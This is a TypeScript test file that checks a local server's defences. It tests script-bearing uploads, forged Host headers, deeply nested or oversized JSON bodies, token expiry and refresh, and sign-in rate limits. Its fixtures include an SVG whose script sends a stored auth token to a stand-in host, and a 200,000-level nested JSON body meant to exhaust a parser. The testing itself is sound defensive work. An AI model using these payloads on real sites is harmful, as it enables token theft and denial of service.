/*
 * Sends hostile or careless input to a running server and checks both the refusal and what is left
 * behind: uploads with script, forged Host headers, oversized or deeply nested bodies, expired
 * tokens, floods of sign-ins. Most requests go through `inject`, which needs no network and lets a
 * test choose the client address; real connections are used where the Host header or a WebSocket
 * matters. All tests share one server and its settings, so a test that changes the auth settings
 * puts them back in a `finally`.
 */
import { request as httpRequest } from 'node:http';
import { describe, expect, test } from 'vitest';
import WebSocket from 'ws';
import { bindDevice, sharedTestServer } from './testServer';

/** The stand-in as an attacker or a careless client meets it. */

const s = sharedTestServer();
const { call, signIn } = s;

/**
 * Parses the body whatever the status is, so a test can compare a refusal's error and code too.
 */
async function upload(token: string, name: string, bytes: Buffer, contentType: string) {
  const res = await s.app.inject({
    method: 'POST',
    url: `/v1/storage/upload?${new URLSearchParams({ name })}`,
    headers: { authorization: `Bearer ${token}`, 'content-type': contentType },
    payload: bytes,
  });
  return { status: res.statusCode, body: JSON.parse(res.body) };
}

/** A raw HTTP request over the network with any Host header (fetch would not send a forged one). */
function rawRequest(
  method: string,
  path: string,
  host: string,
  body?: string,
): Promise<{ status: number; body: string }> {
  return new Promise((resolve, reject) => {
    const { port } = new URL(s.url);
    // The connection goes to the loopback address and the real port whatever `host` says; only the
    // header changes, which is what a name resolving to this machine would produce.
    const req = httpRequest(
      {
        host: '127.0.0.1',
        port,
        method,
        path,
        headers: { host, ...(body ? { 'content-type': 'application/json' } : {}) },
      },
      (res) => {
        let text = '';
        res.on('data', (c) => {
          text += c;
        });
        res.on('end', () => resolve({ status: res.statusCode ?? 0, body: text }));
      },
    );
    req.on('error', reject);
    req.end(body);
  });
}

/**
 * Just six bytes, yet the rows below expect 200 for them as image/jpeg, so the server's content
 * check must not demand a complete picture.
 */
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]);
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/"+localStorage["vorlix.cloud.auth"])</script></svg>',
);

describe('uploads cannot carry script', () => {
  // There are two kinds of refusal. A type that is not accepted answers 403, in the feed folder as
  // in the user's own, while an accepted type whose bytes do not match it answers 400. The last
  // row needs the type compared without regard to letter case or parameters.
  test.each([
    [
      'an SVG with a script, into the shared feed folder',
      'feed/UID/2024-01-01/abcdefghijklmnop.svg',
      SVG,
      'image/svg+xml',
      403,
    ],
    ['an SVG into the own folder', 'devS1/x.svg', SVG, 'image/svg+xml', 403],
    ['an HTML page', 'devS2/x.html', Buffer.from('<script>1</script>'), 'text/html', 403],
    ['XML', 'devS3/x.xml', Buffer.from('<a/>'), 'application/xml', 403],
    ['an SVG declared as a JPEG', 'feed/UID/2024-01-01/abcdefghijklmnop.jpg', SVG, 'image/jpeg', 400],
    ['HTML declared as a video', 'devS4/v.mp4', Buffer.from('<html><script>1</script>'), 'video/mp4', 400],
    ['a JPEG', 'devS5/ok.jpg', JPEG, 'image/jpeg', 200],
    ['a JPEG with type parameters', 'devS6/ok.jpg', JPEG, 'IMAGE/JPEG; charset=binary', 200],
  ])('%s → %s', async (_name, template, bytes, type, status) => {
    const { token, uid } = await signIn();
    // Into the uploader's own folder: a device id bound to them, or their feed folder.
    const name = template.replace('UID', uid);
    // Binds the first path segment, `devS1` for 'devS1/x.svg'. Without it a 403 could come from
    // the folder's ownership, and the row would say nothing about the type.
    await bindDevice(s.app, token, name.split('/')[0]);
    const r = await upload(token, name, bytes, type);
    expect(r.status).toBe(status);
    // The store is asked as well, since a status alone would not show an object written before the
    // refusal.
    expect(s.core.storage.head(name) !== null).toBe(status === 200);
  });

  test('every object is served so that it cannot run as a page of this origin', async () => {
    const { token } = await signIn();
    await bindDevice(s.app, token, 'devT');
    expect((await upload(token, 'devT/p.jpg', JPEG, 'image/jpeg')).status).toBe(200);
    // An object stored before the type list existed, or by the server, is served as a download.
    s.core.storage.put('devT/old.svg', SVG, 'image/svg+xml');
    const media = await s.app.inject({
      method: 'GET',
      url: '/v1/storage/o/devT/p.jpg',
      headers: { authorization: `Bearer ${token}` },
    });
    const old = await s.app.inject({ method: 'GET', url: '/v1/storage/o/devT/old.svg' });
    // `nosniff` keeps a browser from guessing another type from the bytes, and the sandbox policy
    // keeps scripts from running should the object be opened as a page.
    for (const res of [media, old]) {
      expect(res.headers['x-content-type-options']).toBe('nosniff');
      expect(res.headers['content-security-policy']).toBe("default-src 'none'; sandbox");
    }
    expect(media.headers['content-type']).toBe('image/jpeg');
    expect(media.headers['content-disposition']).toBe("inline; filename*=UTF-8''p.jpg");
    // The object was stored as image/svg+xml, but that type must not come back: plain bytes sent
    // as an attachment are saved by a browser, not rendered. The JPEG keeps its type and is shown
    // inline.
    expect(old.headers['content-type']).toBe('application/octet-stream');
    expect(old.headers['content-disposition']).toBe("attachment; filename*=UTF-8''old.svg");
  });
});

describe('the emulator controls answer only to this machine', () => {
  // PORT is replaced by the port the server really listens on. A row passes when both name and
  // port are right, so a loopback name with a wrong or absent port is refused too.
  test.each([
    ['another name resolving here', 'rebind.example:PORT', 403],
    ['the loopback address on another port', '127.0.0.1:1', 403],
    ['no port', 'localhost', 403],
    ['the loopback address', '127.0.0.1:PORT', 200],
    ['localhost', 'localhost:PORT', 200],
    ['localhost in capitals', 'LOCALHOST:PORT', 200],
  ])('Host %s', async (_name, host, status) => {
    const port = new URL(s.url).port;
    // Written again for each row, because the rows that expect 200 wipe all data with their
    // DELETE.
    s.core.documents.set('config', 'keep', { a: 1 });
    const h = host.replace('PORT', port);
    expect((await rawRequest('GET', '/emulator/v1/documents/config', h)).status).toBe(status);
    expect((await rawRequest('DELETE', '/emulator/v1/data', h)).status).toBe(status);
    // The same route spelled with an escape is guarded the same.
    expect((await rawRequest('DELETE', '/%65mulator/v1/data', h)).status).toBe(status);
    // Bound to the loopback address, the whole server is guarded, the app's API too.
    expect((await rawRequest('POST', '/v1/auth/anonymous', h)).status).toBe(status);
    // Shows that the refusal came before the reset ran: after two refused DELETE calls the
    // document must still be there.
    if (status !== 200) expect(s.core.documents.get('config', 'keep')).not.toBeNull();
  });

  test('a listener socket from another name is refused before it opens', async () => {
    const ws = new WebSocket(`${s.url.replace('http', 'ws')}/v1/listen`, { headers: { host: 'rebind.example' } });
    const status = await new Promise<number>((resolve) => {
      ws.on('unexpected-response', (req, res) => {
        // Once this event has a listener, `ws` leaves ending the request to that listener; without
        // this the connection would stay open.
        req.destroy();
        resolve(res.statusCode ?? 0);
      });
      // 101 stands for a socket that did open, so the test then fails on the comparison and does
      // not hang until its timeout.
      ws.on('open', () => resolve(101));
    });
    expect(status).toBe(403);
  });
});

describe('bad bodies', () => {
  // The brackets balance, so the text is valid JSON at any depth: deep(2) puts [[]] in `value`.
  // Three levels lie around it (object, `where` array, filter object), so deep(40) reaches level
  // 43.
  const deep = (n: number) => `{"where":[{"field":"a","op":"==","value":${'['.repeat(n)}${']'.repeat(n)}}]}`;

  // The second column says whether the route is called with a token, as the client routes are; the
  // emulator routes are called without one.
  test.each([
    ['/v1/query/feed', true],
    ['/v1/analytics', true],
    ['/emulator/v1/config', false],
    ['/emulator/v1/documents/config/x', false],
  ])('JSON nested 200,000 deep to %s is a 400, and the server answers as before', async (url, auth) => {
    const { token } = await signIn();
    const res = await s.app.inject({
      method: url.includes('documents') ? 'PUT' : 'POST',
      url,
      headers: { 'content-type': 'application/json', ...(auth ? { authorization: `Bearer ${token}` } : {}) },
      payload: deep(200_000),
    });
    expect(res.statusCode).toBe(400);
    expect(res.json()).toMatchObject({ code: 'invalid-argument' });
    // A body this deep could exhaust the stack of a recursive parser or check. A plain request
    // afterwards shows that the process is still there and answering.
    const after = await s.app.inject({ method: 'GET', url: '/config/android' });
    expect(after.statusCode).toBe(200);
  });

  test('a depth within the bound is taken', async () => {
    const { token } = await signIn();
    const res = await s.app.inject({
      method: 'POST',
      url: '/v1/query/feed',
      headers: { 'content-type': 'application/json', authorization: `Bearer ${token}` },
      payload: deep(40),
    });
    expect(res.statusCode).toBe(200);
  });

  test('a JSON body over the limit is 413 "payload too large"; an upload over its limit stays a refusal', async () => {
    const { token } = await signIn();
    // The text alone is 5 MiB, so the limit is passed whatever the JSON around it adds.
    const big = JSON.stringify({ data: { text: 'x'.repeat(5 * 1024 * 1024) } });
    const res = await s.app.inject({
      method: 'PUT',
      url: '/v1/documents/user-history/big',
      headers: { 'content-type': 'application/json', authorization: `Bearer ${token}` },
      payload: big,
    });
    expect(res.statusCode).toBe(413);
    expect(res.json()).toEqual({ error: 'payload too large', code: 'resource-exhausted' });
    const emu = await s.app.inject({
      method: 'PUT',
      url: '/emulator/v1/config',
      headers: { 'content-type': 'application/json' },
      payload: big,
    });
    expect(emu.statusCode).toBe(413);
    const up = await upload(token, 'devU/big.jpg', Buffer.alloc(20 * 1024 * 1024 + 1, 0xff), 'image/jpeg');
    expect(up).toEqual({ status: 403, body: { error: 'permission-denied', code: 'permission-denied' } });
  });

  test('an analytics event with oversized parameters is refused', async () => {
    const { token } = await signIn();
    const r = await call('POST', '/v1/analytics', {
      token,
      body: { name: 'big', params: { blob: 'x'.repeat(100_000) } },
    });
    // 400 and not 413: the body as a whole is still accepted, and it is the event's own bound on
    // parameters that refuses it.
    expect(r.status).toBe(400);
  });
});

describe('tokens', () => {
  const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
  // Changes the shared server, not just the current test, so each caller that succeeds must
  // restore the value afterwards.
  const setAuth = (body: object) => call('PUT', '/emulator/v1/auth', { body });

  test('an ID token expires; its refresh token renews it for the same user; an unknown refresh token does not', async () => {
    const first = await signIn();
    expect(first.expiresIn).toBe(3600);
    expect(first.refreshToken).toMatch(/^[A-Za-z0-9_-]{43}$/);
    // One second is the shortest lifetime the settings route takes; it keeps the waits in these
    // tests short.
    await setAuth({ tokenLifetimeSeconds: 1 });
    try {
      const a = await signIn();
      expect(a.expiresIn).toBe(1);
      expect((await call('GET', '/v1/auth/me', { token: a.token })).body).toEqual({ uid: a.uid });
      // Waits 100 ms past the one-second lifetime, so the token has surely run out.
      await sleep(1100);
      expect(await call('GET', '/v1/auth/me', { token: a.token })).toEqual({
        status: 401,
        body: { error: 'token expired', code: 'unauthenticated' },
      });
      const renewed = await call('POST', '/v1/auth/refresh', { body: { refreshToken: a.refreshToken } });
      // Renewal replaces the ID token but hands back the same refresh token, so a client may go on
      // using the one it stored.
      expect(renewed.body).toMatchObject({ uid: a.uid, refreshToken: a.refreshToken, expiresIn: 1 });
      expect(renewed.body.token).not.toBe(a.token);
      expect((await call('GET', '/v1/auth/me', { token: renewed.body.token })).body).toEqual({ uid: a.uid });
      // `a.token` is an ID token, expired by now; it must not pass as a refresh token, and neither
      // may an absent value.
      for (const refreshToken of ['forged', a.token, undefined]) {
        const r = await call('POST', '/v1/auth/refresh', { body: { refreshToken } });
        expect(r.status).toBe(401);
      }
    } finally {
      // Runs when an assertion fails too; otherwise the tests after this one would get tokens that
      // die within a second.
      await setAuth({ tokenLifetimeSeconds: 3600 });
    }
  });

  test('the listener socket closes with 4001 when its token expires, unless the app signs it in with a fresh one', async () => {
    await setAuth({ tokenLifetimeSeconds: 1 });
    try {
      const open = async (token: string) => {
        const ws = new WebSocket(`${s.url.replace('http', 'ws')}/v1/listen`);
        await new Promise((r) => ws.once('open', r));
        ws.send(JSON.stringify({ type: 'auth', token }));
        // The first message is the answer to the sign-in, so a returned socket is already bound to
        // its token's user and expiry.
        await new Promise((r) => ws.once('message', r));
        return ws;
      };
      const closed = (ws: WebSocket) => new Promise<number>((r) => ws.once('close', (c) => r(c)));
      const plain = await open((await signIn()).token);
      // The token was issued a little before this moment, so at most about one second of its life
      // remains; the bound of 1500 ms leaves room for a slow timer.
      const started = Date.now();
      expect(await closed(plain)).toBe(4001);
      expect(Date.now() - started).toBeLessThan(1500);

      const a = await signIn();
      const kept = await open(a.token);
      // Attached before the waiting starts, because a `close` event that fires with no listener is
      // lost and the last check would then hang.
      const whenClosed = closed(kept);
      // At 600 ms the first token has about 400 ms left, and the renewed one lasts until about
      // 1600 ms. The check after 700 ms more, near 1300 ms, falls between the two ends, so an open
      // socket proves that the new token moved the deadline.
      await sleep(600);
      const renewed = (await call('POST', '/v1/auth/refresh', { body: { refreshToken: a.refreshToken } })).body;
      kept.send(JSON.stringify({ type: 'auth', token: renewed.token }));
      await sleep(700);
      expect(kept.readyState).toBe(WebSocket.OPEN);
      // Another user's token on the same socket is turned away.
      kept.send(JSON.stringify({ type: 'auth', token: (await signIn()).token }));
      // The code tells the two endings apart: 4001 is expiry, which the renewed token would reach
      // about 300 ms later, and 4401 is a refused sign-in.
      expect(await whenClosed).toBe(4401);
    } finally {
      await setAuth({ tokenLifetimeSeconds: 3600 });
    }
  });

  test('a token made before tokens had a lifetime is refused, but may be exchanged once for a session of its user', async () => {
    const a = await signIn();
    const legacy = 'legacy-token-made-before-lifetimes-0123456789';
    // Tokens are looked up by the hex SHA-256 of their text, so the row needs this hash for the
    // plain token to be found.
    const hash = (await import('node:crypto')).createHash('sha256').update(legacy).digest('hex');
    // Inserted straight into the table, with NULL in `expires_at` marking a token that has no
    // lifetime.
    s.ctx.db
      .prepare('INSERT INTO tokens (hash, uid, created_at, expires_at) VALUES (?, ?, ?, NULL)')
      .run(hash, a.uid, 1);
    expect((await call('GET', '/v1/auth/me', { token: legacy })).status).toBe(401);
    const r = await call('POST', '/v1/auth/refresh', { body: { refreshToken: legacy } });
    expect(r.body).toMatchObject({ uid: a.uid, expiresIn: 3600 });
    expect(r.body.refreshToken).not.toBe('');
    // The exchange uses the old token up. From here on the user's session depends on the refresh
    // token returned above.
    expect((await call('POST', '/v1/auth/refresh', { body: { refreshToken: legacy } })).status).toBe(401);
  });

  test('sign-ins are limited per client address', async () => {
    await setAuth({ signInsPerMinute: 20 });
    try {
      const from = (remoteAddress: string) =>
        s.app.inject({ method: 'POST', url: '/v1/auth/anonymous', remoteAddress });
      // The 60 requests overlap, and exactly 20 may pass, so the server has to count a sign-in
      // without a gap in which two requests see the same count.
      const answers = await Promise.all(Array.from({ length: 60 }, () => from('10.0.0.7')));
      const statuses = answers.map((r) => r.statusCode);
      expect(statuses.filter((x) => x === 200)).toHaveLength(20);
      expect(statuses.filter((x) => x === 429)).toHaveLength(40);
      const refused = answers.find((r) => r.statusCode === 429);
      expect(refused?.json()).toEqual({ error: 'too many sign-ins; try again later', code: 'resource-exhausted' });
      // The header counts seconds; a 0 would invite the client to try again at once.
      expect(Number(refused?.headers['retry-after'])).toBeGreaterThanOrEqual(1);
      // Another address has its own allowance.
      expect((await from('10.0.0.8')).statusCode).toBe(200);
    } finally {
      await setAuth({ signInsPerMinute: 60 });
    }
  });

  test('nonsense auth settings are refused and change nothing', async () => {
    const before = (await call('GET', '/emulator/v1/auth')).body;
    // In turn: below the range, not an integer, not a boolean, and an array where an object is
    // expected.
    for (const body of [{ tokenLifetimeSeconds: 0 }, { signInsPerMinute: 1.5 }, { anonymousEnabled: 'no' }, []]) {
      expect((await setAuth(body)).status).toBe(400);
    }
    expect((await call('GET', '/emulator/v1/auth')).body).toEqual(before);
  });
});
